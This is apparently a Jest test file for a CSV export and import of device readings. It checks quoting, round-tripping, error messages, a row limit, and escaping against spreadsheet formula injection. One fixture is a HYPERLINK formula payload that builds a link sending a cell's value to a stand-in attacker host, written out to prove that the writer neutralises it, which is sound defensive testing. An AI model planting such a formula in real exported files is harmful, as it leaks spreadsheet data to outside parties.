/*
 * Checks that readings survive the trip to CSV text and back, and pins down the exact text in
 * between. The writer's side covers quoting and the apostrophe that keeps a spreadsheet from
 * taking a device id as a formula. The reader's side covers columns in another order, blank lines,
 * bad rows and the limit on the number of readings.
 */
import {
  parseReadingsCsv,
  READINGS_CSV_COLUMNS,
  readingsToCsv,
  TooManyReadingsError,
} from './readingsCsv';

/**
 * Months count from zero in `Date.UTC`, so 11 is December. The second id holds a comma and quotes,
 * which forces its cell to be quoted and its quotes doubled.
 */
const READINGS = [
  { timestamp: Date.UTC(2026, 11, 24, 9, 30, 5, 250), uniqueId: 'tS3a', rssi: -61 },
  { timestamp: Date.UTC(2026, 11, 24, 9, 30, 6, 0), uniqueId: 'odd, "id"', rssi: -72.5 },
];

describe('the readings CSV', () => {
  it('has a header row and one row per reading, with the time also as UTC text', () => {
    const lines = readingsToCsv(READINGS).split('\r\n');
    expect(READINGS_CSV_COLUMNS).toEqual(['timestamp', 'time', 'uniqueId', 'rssi']);
    // The empty last entry comes from the line break that ends the final row.
    expect(lines).toEqual([
      'timestamp,time,uniqueId,rssi',
      '1798104605250,2026-12-24T09:30:05.250Z,tS3a,-61',
      '1798104606000,2026-12-24T09:30:06.000Z,"odd, ""id""",-72.5',
      '',
    ]);
  });

  it('reads back what it wrote', () => {
    expect(parseReadingsCsv(readingsToCsv(READINGS))).toEqual(READINGS);
  });

  it('finds its columns by name, whatever their order, and skips blank lines', () => {
    // The unknown `note` column is ignored, even when its cell is empty.
    const text = 'rssi,uniqueId,note,timestamp\n-60,Qk7m,hall,5\n\n-59,Qk7m,,6\n';
    expect(parseReadingsCsv(text)).toEqual([
      { timestamp: 5, uniqueId: 'Qk7m', rssi: -60 },
      { timestamp: 6, uniqueId: 'Qk7m', rssi: -59 },
    ]);
  });

  // Row numbers in the messages count the header as row 1, so the first reading is row 2.
  it.each([
    ['a file without the header', '1,tS3a,-60\n', /header row/],
    ['a missing rssi', 'timestamp,uniqueId,rssi\n1,tS3a,\n', /Row 2: rssi/],
    [
      'a timestamp that is not a number',
      'timestamp,uniqueId,rssi\n1,a,-60\nsoon,a,-60\n',
      /Row 3: timestamp/,
    ],
    ['an empty device id', 'timestamp,uniqueId,rssi\n1,,-60\n', /Row 2: uniqueId/],
  ])('refuses %s', (_, text, message) => {
    expect(() => parseReadingsCsv(text)).toThrow(message);
  });

  const AT = Date.UTC(2026, 11, 24, 9, 30, 5, 250);

  // The last column is the expected cell. An id that already begins with an apostrophe before a
  // sign gets a second one, since reading back takes one away and would otherwise change the id.
  // Quoting comes on top of this when the cell holds a comma, a quote or a carriage return.
  it.each([
    [
      'a formula',
      '=HYPERLINK("http://evil.example/?x="&A1,"open")',
      `"'=HYPERLINK(""http://evil.example/?x=""&A1,""open"")"`,
    ],
    ['a plus sign', '+1+1', "'+1+1"],
    ['an at sign', '@SUM(1+1)', "'@SUM(1+1)"],
    ['a minus sign', '-2+3', "'-2+3"],
    ['a tab', '\t=1', "'\t=1"],
    ['a carriage return', '\r=1', `"'\r=1"`],
    ['an apostrophe of its own', "'=1", "''=1"],
    ['a lone apostrophe', "'", "''"],
    ['a plain id', 'tS3a', 'tS3a'],
    ['a sign inside the id', 'a=b+c', 'a=b+c'],
  ])(
    'writes a device id starting with %s as text and reads it back unchanged',
    (_, uniqueId, cell) => {
      const csv = readingsToCsv([{ timestamp: AT, uniqueId, rssi: -67 }]);
      // The RSSI also starts with a minus sign but is written as a plain number, without an
      // apostrophe.
      expect(csv.split('\r\n')[1]).toBe(`1798104605250,2026-12-24T09:30:05.250Z,${cell},-67`);
      expect(parseReadingsCsv(csv)).toEqual([{ timestamp: AT, uniqueId, rssi: -67 }]);
    },
  );

  // The reader drops a leading apostrophe before a sign such as `=`, but keeps it before an
  // ordinary character, where it belongs to the id.
  it.each([
    ['an id a spreadsheet saved without the apostrophe', '=1+1', '=1+1'],
    ['an apostrophe before an ordinary character', "'tS3a", "'tS3a"],
    ['an apostrophe before a formula', "'=1+1", '=1+1'],
  ])('reads %s as the writer would mean it', (_, cell, uniqueId) => {
    expect(parseReadingsCsv(`timestamp,uniqueId,rssi\n1,${cell},-67\n`)).toEqual([
      { timestamp: 1, uniqueId, rssi: -67 },
    ]);
  });

  it('stops reading once a file holds more readings than asked for', () => {
    // Each of the three rows is followed by a blank line, which must not count towards the limit.
    const text = 'timestamp,uniqueId,rssi\n' + '1,a,-60\n\n'.repeat(3);
    expect(parseReadingsCsv(text, 3)).toHaveLength(3);
    // Exactly three readings are accepted and the fourth throws, whether or not its row ends with
    // a line break.
    expect(() => parseReadingsCsv(text + '1,a,-60', 3)).toThrow(TooManyReadingsError);
    expect(() => parseReadingsCsv(text + '1,a,-60\n', 3)).toThrow(/more than 3 readings/);
  });
});
